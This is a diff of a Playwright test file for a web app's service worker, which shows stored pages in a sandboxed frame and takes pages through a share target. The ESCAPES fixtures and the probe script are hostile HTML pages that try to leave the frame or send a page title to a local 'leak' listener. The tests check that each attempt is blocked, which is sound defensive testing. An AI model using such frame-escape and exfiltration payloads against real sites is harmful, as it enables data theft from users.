@@ -1,6 +1,7 @@
-// With the service worker in control: stored pages under its sandboxed address, and pages shared
-// to the installed app through its share target.
+// With the service worker in control: stored pages shown in the worker's wrapper, sandboxed and
+// held in their frame, and pages shared to the installed app through its share target.
 import { spawn } from 'node:child_process';
+import { createServer, type Server } from 'node:http';
 import { mkdtemp, rm } from 'node:fs/promises';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
@@ -12,15 +13,35 @@ import { closeAdvert, makePlan, openLibrary, savePlan, storedPlans } from './pla
 const ROOT = fileURLToPath(new URL('..', import.meta.url));
 /** A server of its own beside the suite's, a few ports above it. */
 const PORT = (Number(process.env.E2E_PORT) || 4391) + 7;
+/** Where an escaping page would send what it carries: a listener that counts every request. */
+const LEAK_PORT = PORT + 1;
+/** Another site, on another loopback origin, that posts to the share target. */
+const SITE_PORT = PORT + 2;
 
 test.describe.configure({ mode: 'serial' });
 
 let stop: () => Promise<void> = async () => undefined;
+const leaks: string[] = [];
+let leakServer: Server;
+let siteServer: Server;
+let sitePage = '';
 let context: BrowserContext;
 let profile = '';
 const url = `http://127.0.0.1:${PORT}/`;
 
+const listen = (server: Server, port: number) =>
+  new Promise<void>((resolve) => server.listen(port, '127.0.0.1', () => resolve()));
+
 test.beforeAll(async () => {
+  leakServer = createServer((req, res) => {
+    leaks.push(`${req.method} ${req.url}`);
+    res.end('got it');
+  });
+  siteServer = createServer((_req, res) => {
+    res.setHeader('Content-Type', 'text/html');
+    res.end(sitePage);
+  });
+  await Promise.all([listen(leakServer, LEAK_PORT), listen(siteServer, SITE_PORT)]);
   const child = spawn(process.execPath, ['scripts/serve.mjs'], {
     cwd: ROOT,
     env: { ...process.env, PORT: String(PORT) },
@@ -52,6 +73,8 @@ test.beforeAll(async () => {
 });
 
 test.afterAll(async () => {
+  leakServer?.close();
+  siteServer?.close();
   await context?.close();
   await rm(profile, { recursive: true, force: true });
   await stop();
@@ -80,11 +103,64 @@ const PROBE = `<script>
   await tryIt('indexedDB', () => new Promise((ok, ko) => { const r = indexedDB.open('x'); r.onsuccess = () => ok('open'); r.onerror = () => ko(r.error); }));
   await tryIt('cookie', () => document.cookie === '' ? 'empty' : document.cookie);
   await tryIt('fetch', async () => (await fetch('${url}')).status);
+  await tryIt('popup', () => String(window.open('about:blank')));
+  await tryIt('top', () => String(top.location.href));
   document.getElementById('out').textContent = out.join(' ');
 })();
 </script>`;
 
-test('a stored page plays under the worker’s sandboxed address, out of reach of the app’s storage', async () => {
+const LEAK = `http://127.0.0.1:${LEAK_PORT}/leak`;
+const pageWith = (body: string, head = '') =>
+  `<!DOCTYPE html><html><head><title>x</title>${head}</head><body><p id="out">nothing ran</p>${body}</body></html>`;
+/** Every way out of its frame a page might try, one page each: the first that worked would end the page. */
+const ESCAPES: Record<string, string> = {
+  'skm_20200101000001.html': pageWith(
+    `<script>location.href = '${LEAK}?location&secret=' + document.title;</script>`,
+  ),
+  'skm_20200101000002.html': pageWith(`<script>top.location.href = '${LEAK}?top';</script>`),
+  'skm_20200101000003.html': pageWith('', `<meta http-equiv="refresh" content="0;url=${LEAK}?refresh">`),
+  'skm_20200101000004.html': pageWith(
+    `<script>const w = window.open('${LEAK}?popup'); if (w) w.location = '${LEAK}?steered';</script>`,
+  ),
+  'skm_20200101000005.html': pageWith(
+    `<script>history.pushState({}, '', '/'); history.replaceState({}, '', '${url}');</script>`,
+  ),
+  'skm_20200101000006.html': pageWith(
+    `<a id="a" href="${LEAK}?link" target="_top">x</a><script>a.click();</script>`,
+  ),
+  'skm_20200101000007.html': pageWith(
+    `<form id="f" action="${LEAK}?form" method="post" target="_top"><input name="x" value="1"></form><script>f.submit();</script>`,
+  ),
+  'skm_20200101000008.html': pageWith(`<script>location.href = '${url}';</script>`),
+};
+
+async function plant(page: Page, files: Record<string, string>) {
+  await page.evaluate(async (entries) => {
+    const dir = await (await navigator.storage.getDirectory()).getDirectoryHandle('plans', { create: true });
+    for (const [name, text] of entries) {
+      const w = await (await dir.getFileHandle(name, { create: true })).createWritable();
+      await w.write(text);
+      await w.close();
+    }
+  }, Object.entries(files));
+}
+
+/** View from the library: the wrapper in a tab of its own, the page in its one frame. */
+async function view(page: Page, name: string) {
+  const wrapper = context.waitForEvent('response', (r) => r.url().includes(`/view/${name}`));
+  const inner = context.waitForEvent('response', (r) => r.url().endsWith(`/view-page/${name}`));
+  const opened = context.waitForEvent('page');
+  await page
+    .locator('#share-panel .plan-row')
+    .filter({ hasText: name })
+    .getByRole('button', { name: 'Play Plan' })
+    .click();
+  const [tab, answer, pageAnswer] = await Promise.all([opened, wrapper, inner]);
+  await tab.waitForLoadState();
+  return { tab, answer, pageAnswer, frame: tab.frameLocator('iframe#page') };
+}
+
+test('a stored page plays in the worker’s wrapper, sandboxed, out of reach of the app’s storage', async () => {
   const page = await context.newPage();
   await recordToasts(page);
   await startApp(page);
@@ -96,53 +172,43 @@ test('a stored page plays under the worker’s sandboxed address, out of reach o
   await savePlan(page);
   await closeAdvert(page);
   const [saved] = await storedPlans(page);
-  // A planted page beside it, as one that came from anywhere might try.
   const planted = 'skm_20200101000000.html';
-  await page.evaluate(
-    async ([name, text]) => {
-      const dir = await (await navigator.storage.getDirectory()).getDirectoryHandle('plans');
-      const w = await (await dir.getFileHandle(name, { create: true })).createWritable();
-      await w.write(text);
-      await w.close();
-    },
-    [
-      planted,
-      `<!DOCTYPE html><html><head><title>x</title></head><body><p id="out">nothing ran</p>${PROBE}</body></html>`,
-    ],
-  );
+  await plant(page, { [planted]: pageWith(PROBE) });
   await page.reload();
   await page.locator('.title-bar').waitFor();
   await passOverlay(page);
   await openLibrary(page);
 
-  const view = async (name: string) => {
-    const answered = context.waitForEvent('response', (r) => r.url().endsWith(`/view/${name}`));
-    const opened = context.waitForEvent('page');
-    await page
-      .locator('#share-panel .plan-row')
-      .filter({ hasText: name })
-      .getByRole('button', { name: 'Play Plan' })
-      .click();
-    const [tab, answer] = await Promise.all([opened, answered]);
-    await tab.waitForLoadState();
-    return { tab, answer };
-  };
-
-  // The real page: its own player runs there.
-  const real = await view(saved.name);
+  // The real page: its own player runs in the frame, the address bar names the plan.
+  const real = await view(page, saved.name);
   expect(real.answer.fromServiceWorker()).toBe(true);
-  expect((await real.answer.allHeaders())['content-security-policy']).toMatch(/^sandbox allow-scripts/);
-  await expect(real.tab.locator('#bigplay')).toBeVisible();
-  await real.tab.locator('#bigplay').click();
-  await expect(real.tab.locator('#ibutton1')).toHaveClass(/pause/);
+  expect(real.tab.url()).toBe(`${url}view/${saved.name}?close=Close`);
+  const outer = (await real.answer.allHeaders())['content-security-policy'];
+  expect(outer).toContain(`frame-src ${url}view-page/${saved.name};`);
+  expect(outer).toContain("frame-ancestors 'none'");
+  const inner = (await real.pageAnswer.allHeaders())['content-security-policy'];
+  expect(inner).toMatch(/^sandbox allow-scripts;/);
+  expect(inner).not.toMatch(/allow-popups|allow-top-navigation|allow-forms|allow-same-origin/);
+  // No sandbox attribute: the sandbox comes with the answer, which only the worker gives.
+  expect(await real.tab.locator('iframe#page').getAttribute('sandbox')).toBeNull();
+  await expect(real.frame.locator('#bigplay')).toBeVisible();
+  // Focus is in the frame: the page's keys work without a first tap.
+  expect(await real.tab.evaluate(() => document.activeElement?.id)).toBe('page');
+  await real.frame.locator('#bigplay').click();
+  await expect(real.frame.locator('#ibutton1')).toHaveClass(/pause/);
   expect(await real.tab.evaluate(() => window.opener)).toBeNull();
-  await real.tab.close();
+  await real.tab.screenshot({ path: 'test-results/viewer-wrapper.png' });
+  // Close: the tab the app opened goes, and the library is there again.
+  const closed = real.tab.waitForEvent('close');
+  await real.tab.getByRole('button', { name: 'Close' }).click();
+  await closed;
+  await expect(page.locator('#share-panel')).toBeVisible();
 
   // The planted one: its script runs, and reaches nothing.
-  const bad = await view(planted);
-  await expect(bad.tab.locator('#out')).not.toHaveText('nothing ran');
-  await expect(bad.tab.locator('#out')).toHaveText(
-    'localStorage:blocked files:blocked indexedDB:blocked cookie:blocked fetch:blocked',
+  const bad = await view(page, planted);
+  await expect(bad.frame.locator('#out')).not.toHaveText('nothing ran');
+  await expect(bad.frame.locator('#out')).toHaveText(
+    'localStorage:blocked files:blocked indexedDB:blocked cookie:blocked fetch:blocked popup:null top:blocked',
   );
   await bad.tab.close();
 
@@ -153,36 +219,104 @@ test('a stored page plays under the worker’s sandboxed address, out of reach o
     expect([odd, answer?.status(), answer?.fromServiceWorker()]).toEqual([odd, 404, true]);
     await tab.close();
   }
+  // The page's own address, opened as a tab, leads to the wrapper: never a page at an address of the app's.
+  const direct = await context.newPage();
+  await direct.goto(`${url}view-page/${saved.name}`);
+  await direct.waitForURL(`${url}view/${saved.name}`);
+  await expect(direct.frameLocator('iframe#page').locator('#bigplay')).toBeVisible();
+  await direct.close();
   expect(await page.evaluate(() => localStorage.getItem('secret'))).toBe('the player’s own');
   await page.close();
 });
 
-test('a page shared to the installed app joins the library as a fresh page of ours', async () => {
+test('a viewed page cannot leave its frame: no navigation, popup, link, form or address of the app’s', async () => {
+  const page = await context.newPage();
+  await startApp(page);
+  await plant(page, ESCAPES);
+  await page.reload();
+  await page.locator('.title-bar').waitFor();
+  await passOverlay(page);
+  await openLibrary(page);
+  const tabsBefore = context.pages().length;
+  for (const name of Object.keys(ESCAPES)) {
+    const seen = await view(page, name);
+    // Long enough for every timer and redirect the page set off.
+    await seen.tab.waitForTimeout(1500);
+    expect([name, seen.tab.url()]).toEqual([name, `${url}view/${name}?close=Close`]);
+    expect([name, context.pages().length]).toEqual([name, tabsBefore + 1]);
+    await seen.tab.close();
+  }
+  expect(leaks).toEqual([]);
+  await page.close();
+});
+
+/** The share sheet's post, made by a page of another site: any website can send one. */
+function postingSite(files: { name: string; text: string }[]) {
+  return `<!DOCTYPE html><html><body><script>
+    const form = document.createElement('form');
+    form.method = 'POST';
+    form.action = '${url}share-target';
+    form.enctype = 'multipart/form-data';
+    const input = document.createElement('input');
+    input.type = 'file';
+    input.name = 'plan';
+    input.multiple = true;
+    const data = new DataTransfer();
+    for (const f of ${JSON.stringify(files).replace(/</g, '\\u003c')}) data.items.add(new File([f.text], f.name, { type: 'text/html' }));
+    input.files = data.files;
+    form.appendChild(input);
+    document.body.appendChild(form);
+    form.submit();
+  </script></body></html>`;
+}
+
+const sharedLeft = (page: Page) =>
+  page.evaluate(async () => (await (await caches.open('skirmark-shared')).keys()).length);
+
+test('a share posted by another site is asked about, naming its files; declined, nothing joins', async () => {
   const page = await context.newPage();
   await recordToasts(page);
   await startApp(page);
   const [saved] = await storedPlans(page);
   const before = (await storedPlans(page)).map((p) => p.name);
-  // The share sheet posts the file to the share target, as the manifest says.
-  const foreign = saved.text.replace('</body>', '<script>alert(1)</script></body>');
-  await page.evaluate((text) => {
-    const form = document.createElement('form');
-    form.method = 'POST';
-    form.action = './share-target';
-    form.enctype = 'multipart/form-data';
-    const input = document.createElement('input');
-    input.type = 'file';
-    input.name = 'plan';
-    const data = new DataTransfer();
-    data.items.add(new File([text], 'from a clan mate.html', { type: 'text/html' }));
-    input.files = data.files;
-    form.appendChild(input);
-    document.body.appendChild(form);
-    form.submit();
-  }, foreign);
+  sitePage = postingSite([
+    { name: 'queen \u202echarge.html', text: saved.text },
+    { name: 'second.html', text: saved.text },
+  ]);
+  await page.goto(`http://localhost:${SITE_PORT}/`);
   await page.waitForURL(`${url}?shared=1`);
   await page.locator('.title-bar').waitFor();
   await passOverlay(page);
+  const ask = page.getByRole('alertdialog', { name: 'Add 2 shared plans?' });
+  await expect(ask).toBeVisible();
+  await expect(ask.locator('.popup-detail')).toHaveText('queen charge.html\nsecond.html');
+  await page.screenshot({ path: 'test-results/shared-ask.png' });
+  await ask.getByRole('button', { name: 'Cancel' }).click();
+  await expect(ask).toBeHidden();
+  await page.clock.runFor(3000);
+  expect((await storedPlans(page)).map((p) => p.name)).toEqual(before);
+  expect(await toasts(page)).toEqual([]);
+  expect(await sharedLeft(page)).toBe(0);
+  expect(page.url()).toBe(url);
+  await page.close();
+});
+
+test('a share the player accepts joins the library as fresh pages of ours', async () => {
+  const page = await context.newPage();
+  await recordToasts(page);
+  await startApp(page);
+  const [saved] = await storedPlans(page);
+  const before = (await storedPlans(page)).map((p) => p.name);
+  const foreign = saved.text.replace('</body>', '<script>alert(1)</script></body>');
+  sitePage = postingSite([{ name: 'from a clan mate.html', text: foreign }]);
+  await page.clock.install();
+  await page.goto(`http://localhost:${SITE_PORT}/`);
+  await page.waitForURL(`${url}?shared=1`);
+  await page.locator('.title-bar').waitFor();
+  await passOverlay(page);
+  const ask = page.getByRole('alertdialog', { name: 'Add 1 shared plan?' });
+  await expect(ask.locator('.popup-detail')).toHaveText('from a clan mate.html');
+  await ask.getByRole('button', { name: 'OK' }).click();
   await expect.poll(async () => (await storedPlans(page)).length).toBe(before.length + 1);
   const added = (await storedPlans(page)).find((p) => !before.includes(p.name))!;
   expect(added.name).toMatch(/^skm_\d{14}\.html$/);
@@ -190,8 +324,22 @@ test('a page shared to the installed app joins the library as a fresh page of ou
   await expect.poll(() => toasts(page)).toContain(`${added.name} has been added to your plans.`);
   // The address is the app's own again: a reload takes nothing twice.
   expect(page.url()).toBe(url);
-  expect(await page.evaluate(async () => (await (await caches.open('skirmark-shared')).keys()).length)).toBe(
-    0,
-  );
+  expect(await sharedLeft(page)).toBe(0);
+  await page.close();
+});
+
+test('a post of 11 files is refused whole: 413, nothing kept', async () => {
+  const page = await context.newPage();
+  await startApp(page);
+  const before = (await storedPlans(page)).map((p) => p.name);
+  sitePage = postingSite(Array.from({ length: 11 }, (_, i) => ({ name: `p${i}.html`, text: 'x' })));
+  const refused = page.waitForResponse((r) => r.url() === `${url}share-target`);
+  await page.goto(`http://localhost:${SITE_PORT}/`);
+  const answer = await refused;
+  expect([answer.status(), answer.fromServiceWorker()]).toEqual([413, true]);
+  expect(await sharedLeft(page)).toBe(0);
+  await page.goto(url);
+  await page.locator('.title-bar').waitFor();
+  expect((await storedPlans(page)).map((p) => p.name)).toEqual(before);
   await page.close();
 });
